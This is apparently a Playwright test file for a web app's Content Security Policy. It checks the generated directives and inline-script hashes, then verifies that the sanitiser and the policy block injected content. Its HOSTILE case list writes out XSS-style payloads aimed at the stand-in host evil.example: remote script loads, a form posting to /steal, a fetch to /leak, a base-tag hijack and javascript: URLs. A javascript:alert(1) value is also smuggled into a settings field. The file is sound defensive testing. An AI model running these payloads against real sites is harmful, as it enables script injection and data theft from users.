import { createHash } from 'node:crypto';
import { readFileSync } from 'node:fs';
import { join } from 'node:path';

import type { Page } from '@playwright/test';

import { buildDir, repoRoot } from '../support/builds';
import { test, expect, CSP_VIOLATION_MARK, REPORT_CSP_VIOLATIONS } from '../support/fixtures';
import { APP_ID, PHONE, publishWithText, RICH_TEXT_PLACES } from './rich-text-places';

interface PageTransform {
  transformPage(html: string, inputs: object): string;
}
const loadPageTransform = () => import(join(repoRoot, 'scripts', 'index-page.mjs')) as Promise<PageTransform>;
/** The frame's starter as the build writes it into the page. */
const loadFrameStarter = () =>
  import(join(repoRoot, 'scripts', 'intro-frame.mjs')) as Promise<{ frameStarter(): string }>;
interface PageTree {
  parsePage(html: string): object;
  elements(node: object): { tagName: string; attrs: { name: string; value: string }[] }[];
  textOf(element: object): string;
}
const loadPageTree = () => import(join(repoRoot, 'scripts', 'html-tree.mjs')) as Promise<PageTree>;

/** The policy's directives by name, each with its list of sources. */
function directivesOf(policy: string): Record<string, string[]> {
  // For example, "img-src 'self' data:; object-src 'none'" becomes img-src with two sources and
  // object-src with one. The quotes stay part of a source, and the order of the sources is kept.
  return Object.fromEntries(
    policy
      .split(';')
      .map((directive) => directive.trim().split(/\s+/))
      .map(([name, ...sources]) => [name, sources]),
  );
}

test.use({ trace: 'off' });

/** The page's own origin, on the web and in the iOS app. */
const OWN = ["'self'", 'capacitor://localhost'];
/**
 * A hash source is the base64 digest of the script's exact text in single quotes; one changed
 * space or line break gives another hash, and the browser then refuses the script.
 */
const sha256 = (text: string) => `'sha256-${createHash('sha256').update(text).digest('base64')}'`;

test.describe('the policy a build writes', () => {
  const START_SCRIPT = "document.documentElement.classList.add('starting');";
  const PAGE =
    '<!doctype html>\n<html lang="it">\n  <head>\n    <meta charset="utf-8"/>\n    <title>Plumaret</title>\n' +
    `    <script>${START_SCRIPT}</script>\n  </head>\n  <body>\n    <app-root></app-root>\n` +
    `    <div id="intro-frame" hidden></div>\n    <script data-start></script>\n` +
    '  <script src="main-X.js" type="module"></script>\n  <script type="module">\n  import("./later.js");\n  </script></body>\n</html>\n';
  const GUI = { theme: { app_src: 'https://img.artist.example/sfondo.jpg', intro_src: null } };
  const DATA = {
    user: { avatar: 'http://img.artist.example/avatar.jpg' },
    images: {
      '1': {
        src: 'https://cdn.pictures.example:8443/a.jpg',
        thumb: 'http://cdn.pictures.example:8080/t.jpg',
      },
    },
    contents: {
      '2': { text: '<img src="http://tracker.example/p.gif">', url: 'https://www.youtube.com/embed/x' },
    },
  };
  const SETTINGS = {
    appId: 204,
    apiBaseUrl: 'https://api.example.org/v1',
    bucketBaseUrl: 'https://bucket.example.org/files',
    redirectBaseUrl: 'https://www.example.org',
    privacyPolicyUrl: 'https://www.example.org/privacy',
  };
  const videoPlayers = JSON.parse(
    readFileSync(join(repoRoot, 'src', 'app', 'shared', 'video-players.json'), 'utf8'),
  ) as { players: { host: string }[] };
  const inputs = (settings: object) => ({
    settings,
    identity: { appName: 'Artista', themeColour: '#40392f' },
    documents: { 'gui-204.json': JSON.stringify(GUI), 'data-204.json': JSON.stringify(DATA) },
    videoPlayerHosts: videoPlayers.players.map(({ host }) => host),
  });
  const policyOf = (html: string) =>
    /<meta http-equiv="Content-Security-Policy" content="([^"]+)">/.exec(html)?.[1] ?? '';

  test("names exactly the build's service, bucket, plain http pictures, socket and players, and hashes every inline script", async () => {
    const { transformPage } = await loadPageTransform();
    const { frameStarter } = await loadFrameStarter();
    const html = transformPage(PAGE, inputs(SETTINGS));

    expect(directivesOf(policyOf(html))).toEqual({
      'default-src': ["'none'"],
      'script-src': [
        ...OWN,
        sha256(START_SCRIPT),
        sha256(frameStarter()),
        sha256('\n  import("./later.js");\n  '),
      ],
      'style-src': [...OWN, "'unsafe-inline'"],
      // Pictures from any https host: later documents may move them anywhere.
      'img-src': [...OWN, 'data:', 'https:', 'http://cdn.pictures.example:8080', 'http://img.artist.example'],
      'font-src': OWN,
      'connect-src': [
        ...OWN,
        'https://api.example.org',
        'https://bucket.example.org',
        'wss://api.example.org',
      ],
      'frame-src': [
        'https://www.youtube.com',
        'https://youtube.com',
        'https://www.youtube-nocookie.com',
        'https://player.vimeo.com',
      ],
      'manifest-src': OWN,
      'worker-src': OWN,
      'object-src': ["'none'"],
      'base-uri': OWN,
      'form-action': ["'none'"],
    });
    // The policy covers the page from its first tag on.
    expect(html.match(/Content-Security-Policy/g)).toHaveLength(1);
    expect(html).toMatch(
      /<head>\s*<meta charset="utf-8">\s*<meta http-equiv="Content-Security-Policy" content="[^"]+">\s*<title>/,
    );
  });

  test('of a build served by the stand-in: its own origin, and the plain http pictures its documents name', async () => {
    const { transformPage } = await loadPageTransform();
    const empty = {
      ...SETTINGS,
      apiBaseUrl: '',
      bucketBaseUrl: '',
      redirectBaseUrl: '',
      privacyPolicyUrl: '',
    };
    const directives = directivesOf(policyOf(transformPage(PAGE, inputs(empty))));
    expect(directives['connect-src']).toEqual(OWN);
    expect(directives['img-src']).toEqual([
      ...OWN,
      'data:',
      'https:',
      'http://cdn.pictures.example:8080',
      'http://img.artist.example',
    ]);
  });

  test.describe('refuses to write a policy that would break the page or widen it', () => {
    const cases: [string, (page: string) => string, object, RegExp][] = [
      [
        'an inline event handler',
        (page) => page.replace('<app-root>', '<app-root onclick="go()">'),
        SETTINGS,
        /inline event handlers \(onclick\)/,
      ],
      [
        'a page without charset',
        (page) => page.replace('<meta charset="utf-8"/>', ''),
        SETTINGS,
        /no <meta charset>/,
      ],
      [
        'a service address that is no http(s) address',
        (page) => page,
        { ...SETTINGS, bucketBaseUrl: 'javascript:alert(1)' },
        /bucketBaseUrl/,
      ],
    ];
    for (const [name, edit, settings, message] of cases) {
      test(name, async () => {
        const { transformPage } = await loadPageTransform();
        expect(() => transformPage(edit(PAGE), inputs(settings))).toThrow(message);
      });
    }
  });
});

/** What a hostile text tries beyond the sanitiser, and the directive that must refuse it. */
interface HostileCase {
  name: string;
  /**
   * Looked for as a part of the refusal line, so it must be the name the browser reports, such as
   * script-src-elem, even though the policy itself lists only script-src.
   */
  directive: string;
  /** Runs in the page: puts the hostile thing into the text's block, as if the sanitiser had let it through. */
  attempt: string;
  /** Loaded when the policy let it through. */
  address?: string;
}

const OUTSIDE = 'https://evil.example';
/** Pictures come from any https host; over plain http only from the hosts the build names. */
const OUTSIDE_PLAIN = 'http://evil.example';
/**
 * Each attempt is source text that finds the text's element under the name block. Code that
 * manages to run leaves a value in __ran, and the framed scripts write it to the parent, so one
 * look at the top page covers them too. A case has an address only when something would be fetched
 * from outside.
 */
const HOSTILE: HostileCase[] = [
  {
    name: 'a remote script',
    directive: 'script-src-elem',
    address: `${OUTSIDE}/x.js`,
    attempt: `block.appendChild(Object.assign(document.createElement('script'), { src: '${OUTSIDE}/x.js' }));`,
  },
  {
    name: 'an inline script',
    directive: 'script-src-elem',
    attempt: `const s = document.createElement('script'); s.textContent = 'window.__ran = "inline"'; block.appendChild(s);`,
  },
  {
    name: 'an event handler',
    directive: 'script-src-attr',
    attempt: `block.innerHTML = '<img src="data:," onerror="window.__ran = \\'handler\\'">';`,
  },
  {
    name: 'a script address',
    directive: 'script-src-elem',
    attempt: `const a = document.createElement('a'); a.href = 'javascript:window.__ran = "address"'; document.body.appendChild(a); a.click();`,
  },
  { name: 'eval', directive: 'script-src', attempt: `setTimeout('window.__ran = "eval"');` },
  {
    name: 'a frame off the video allow-list',
    directive: 'frame-src',
    address: `${OUTSIDE}/frame`,
    attempt: `block.innerHTML = '<iframe src="${OUTSIDE}/frame"></iframe>';`,
  },
  {
    name: 'a data: frame',
    directive: 'frame-src',
    attempt: `block.innerHTML = '<iframe src="data:text/html,<script>parent.__ran = 1</script>"></iframe>';`,
  },
  {
    name: 'a script in a srcdoc frame',
    directive: 'script-src-elem',
    attempt: `block.innerHTML = '<iframe srcdoc="<script>parent.__ran = &quot;srcdoc&quot;</script>"></iframe>';`,
  },
  {
    name: 'an object',
    directive: 'object-src',
    address: `${OUTSIDE}/x.swf`,
    attempt: `block.innerHTML = '<object data="${OUTSIDE}/x.swf"></object>';`,
  },
  {
    name: 'a form target',
    directive: 'form-action',
    address: `${OUTSIDE}/steal`,
    attempt: `block.innerHTML = '<form action="${OUTSIDE}/steal" method="post"><input name="q" value="1"></form>'; block.querySelector('form').submit();`,
  },
  {
    name: 'a base address',
    directive: 'base-uri',
    // Before the page's own base, which would win otherwise.
    attempt: `document.head.prepend(Object.assign(document.createElement('base'), { href: '${OUTSIDE}/' }));`,
  },
  {
    name: 'a remote stylesheet',
    directive: 'style-src-elem',
    address: `${OUTSIDE}/x.css`,
    attempt: `block.innerHTML = '<link rel="stylesheet" href="${OUTSIDE}/x.css">';`,
  },
  {
    name: 'a tracking picture over plain http',
    directive: 'img-src',
    address: `${OUTSIDE_PLAIN}/p.gif`,
    attempt: `block.innerHTML = '<img src="${OUTSIDE_PLAIN}/p.gif">';`,
  },
  {
    name: 'a request to another host',
    directive: 'connect-src',
    address: `${OUTSIDE}/leak`,
    attempt: `fetch('${OUTSIDE}/leak').catch(() => {});`,
  },
];

/**
 * The same kinds of elements as in the cases above, but sent as the artist's text, so that they
 * meet the sanitiser. The plain paragraph is what must survive.
 */
const HOSTILE_TEXT =
  `<p>testo</p><script src="${OUTSIDE}/x.js"></script><iframe src="${OUTSIDE}/frame"></iframe>` +
  `<form action="${OUTSIDE}/steal"><input name="q"><button>Invia</button></form>` +
  `<object data="${OUTSIDE}/x.swf"></object><a href="javascript:window.__ran=1">x</a>`;

test.describe('in the built app', () => {
  test('the page carries the policy of its build', async ({ page, app }) => {
    await app.open('/');
    const built = readFileSync(join(buildDir(APP_ID), 'index.html'), 'utf8');
    const policy = /http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(built)?.[1];
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute(
      'content',
      policy!,
    );
    expect(directivesOf(policy!)['script-src']).not.toContain("'unsafe-inline'");
    expect(policy).not.toContain('unsafe-eval');
    // Whatever the builder does to the page after its index hook, every inline script of the page
    // as served is one that the policy hashes, and no element carries an inline handler.
    const { parsePage, elements, textOf } = await loadPageTree();
    const builtElements = elements(parsePage(built));
    const inline = builtElements.filter(
      (element) => element.tagName === 'script' && !element.attrs.some((a) => a.name === 'src'),
    );
    expect(inline.length).toBeGreaterThan(0);
    expect(directivesOf(policy!)['script-src']).toEqual([
      ...OWN,
      ...inline.map((script) => sha256(textOf(script))),
    ]);
    expect(
      builtElements
        .flatMap((element) => element.attrs.map((a) => a.name))
        .filter((name) => name.startsWith('on')),
    ).toEqual([]);
  });

  test("a hostile text's script, frame and form target: dropped by the sanitiser, refused by the policy", async ({
    browser,
    standin,
  }) => {
    // A context of its own: this test provokes refusals on purpose, which the fixture's page would count.
    const context = await browser.newContext(PHONE);
    const page = await context.newPage();
    const requested: string[] = [];
    for (const outside of [OUTSIDE, OUTSIDE_PLAIN])
      await context.route(`${outside}/**`, (route) => {
        requested.push(route.request().url());
        return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>x</p>' });
      });
    const refusals = await watchRefusals(page);
    const place = RICH_TEXT_PLACES['contentText'];
    publishWithText(standin, place, HOSTILE_TEXT);
    await page.goto(`${standin.url}${place.start}?preview=1&appID=${APP_ID}`);
    await place.walk(page);
    const block = page.locator(place.blocks[0]);
    await expect(block).toContainText('testo');
    // After the second rendering, which keeps frames of the players.
    await page.waitForTimeout(1200);
    expect(await block.locator('script, iframe, form, object, [href^="javascript"]').count()).toBe(0);
    expect(requested).toEqual([]);
    expect(refusals.all()).toEqual([]);

    const failures: string[] = [];
    for (const hostile of HOSTILE) {
      const before = { requested: requested.length, refusals: refusals.all().length };
      await page.evaluate(
        `(() => { const block = document.querySelector('${place.blocks[0]}'); ${hostile.attempt} })()`,
      );
      await expect
        .poll(() =>
          refusals
            .all()
            .slice(before.refusals)
            .some((line) => line.includes(hostile.directive)),
        )
        .toBe(true)
        .catch(() => failures.push(`${hostile.name}: no refusal of ${hostile.directive}`));
      if (requested.length > before.requested)
        failures.push(`${hostile.name}: ${requested.slice(before.requested).join(',')} loaded`);
    }
    const ran = await page.evaluate(() => (window as unknown as { __ran?: unknown }).__ran);
    if (ran !== undefined) failures.push(`a script ran: ${JSON.stringify(ran)}`);
    // The refused form and script address leave Playwright waiting for a navigation: ask the page itself.
    const stayed = await page.evaluate(() => document.querySelector('page-content') !== null);
    if (!stayed || !page.url().includes('/content/')) failures.push(`the screen was left for ${page.url()}`);
    await context.close();

    console.log(`content security policy: ${HOSTILE.length} tried, ${HOSTILE.length - failures.length} held`);
    expect(failures).toEqual([]);
  });
});

/** The page's refusals, in every frame, as the fixture reports them: directive and blocked address. */
async function watchRefusals(page: Page) {
  const lines: string[] = [];
  page.on('console', (message) => {
    if (message.text().startsWith(CSP_VIOLATION_MARK)) lines.push(message.text());
  });
  // An init script runs in every frame before the frame's own scripts, so refusals made while the
  // page is still loading are caught as well.
  await page.addInitScript(REPORT_CSP_VIOLATIONS);
  // Hands out a copy, so a list taken earlier does not grow when further refusals arrive.
  return { all: () => [...lines] };
}
